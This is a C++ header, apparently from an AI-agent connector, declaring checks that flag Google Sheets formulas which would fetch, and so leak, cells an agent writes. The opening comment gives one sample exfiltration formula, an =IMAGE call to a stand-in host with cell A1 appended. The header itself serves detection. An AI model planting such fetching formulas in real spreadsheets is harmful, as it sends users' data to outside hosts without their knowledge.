// The formulas already in a spreadsheet that fetch an address built from
// the cells a write fills. Sheets recalculates them once the write lands
// and fetches the address with the new values, so a write of plain text
// can still send it out: "=IMAGE(\"https://t.example/p.gif?d=\"&A1)" in B1
// sends whatever is written into A1. A cell counts as read by a fetching
// call when the call takes it in directly or through other formulas; a
// name this reader cannot place (a named range, a reference built from
// text or an offset) counts as reading every cell. Pure: the connector
// reads the tabs and hands them in.
#pragma once

#include <nlohmann/json.hpp>

#include <string>
#include <string_view>
#include <vector>

#include "corvane/policy/outward_effects.hpp"

namespace corvane::connectors::sheets {

// One tab as read for its formulas: its title and its cells from A1, as
// values.get gives them with the FORMULA render option.
struct TabFormulas {
  std::string title;
  nlohmann::json cells;
};

// Formulas read at most: past this a spreadsheet counts as unread.
inline constexpr std::size_t MAX_READ_FORMULAS = 2000;

// The "Fetches" effect naming each fetching formula of `tabs` that reads the
// cells of `filled_range` (a write's filled range, "T!A1:B2"; without a
// sheet part it may be any tab); the formulas inside the range are
// replaced and not counted. The unread effect when the tabs hold more than
// MAX_READ_FORMULAS formulas; none when no fetching formula reads them.
std::vector<policy::OutwardEffect> fetches_reading_written(const std::vector<TabFormulas>& tabs,
                                                          std::string_view filled_range);

// The effect of a write whose spreadsheet's formulas were not read, `why`
// saying what stopped the read: a formula already there may fetch anything
// it writes, and the card says so.
policy::OutwardEffect unread_formulas_effect(std::string_view why);

}  // namespace corvane::connectors::sheets
